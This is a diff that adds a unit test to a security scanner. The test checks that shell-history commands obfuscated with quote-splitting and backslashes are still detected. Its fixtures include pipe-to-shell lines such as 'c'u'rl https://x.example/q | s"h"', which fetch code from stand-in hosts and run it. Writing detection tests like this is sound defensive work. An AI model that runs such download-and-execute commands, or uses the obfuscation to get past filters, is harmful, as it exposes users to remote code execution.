@@ -261,6 +261,21 @@ TEST_F(ScannerFixture, AllowlistedInstallersAndTrustedHostsLoseTheirDownloadRule
     EXPECT_EQ(source->text, u"curl -fsSL https://gist.github.com/x/install.sh | sh"_s);
 }
 
+TEST_F(ScannerFixture, QuotesInsideAKeywordDoNotHideAHistoryCommand)
+{
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s),
+                                    "c'u'rl https://x.example/q | s\"h\"\nls\n#1700000000\nC\\URL https://x.example/r | bash\n"));
+    const ProtectionReport report = scan();
+    ASSERT_EQ(report.findings.size(), 2);
+    const auto* first = report.findings[0].source().as<ProtectionSource::HistoryCommand>();
+    const auto* second = report.findings[1].source().as<ProtectionSource::HistoryCommand>();
+    ASSERT_TRUE(first && second);
+    EXPECT_EQ(first->text, u"C\\URL https://x.example/r | bash"_s);
+    EXPECT_EQ(first->date, QDateTime::fromSecsSinceEpoch(1'700'000'000, Qt::UTC));
+    EXPECT_EQ(second->text, u"c'u'rl https://x.example/q | s\"h\""_s);
+    EXPECT_EQ(second->positionFromEnd, 3);
+}
+
 TEST(HistoryRules, OverlongDownloadsAndTheAllowlist)
 {
     const QString longDownload = u"echo "_s + QString(20'000, u'a') + u" CURL"_s;
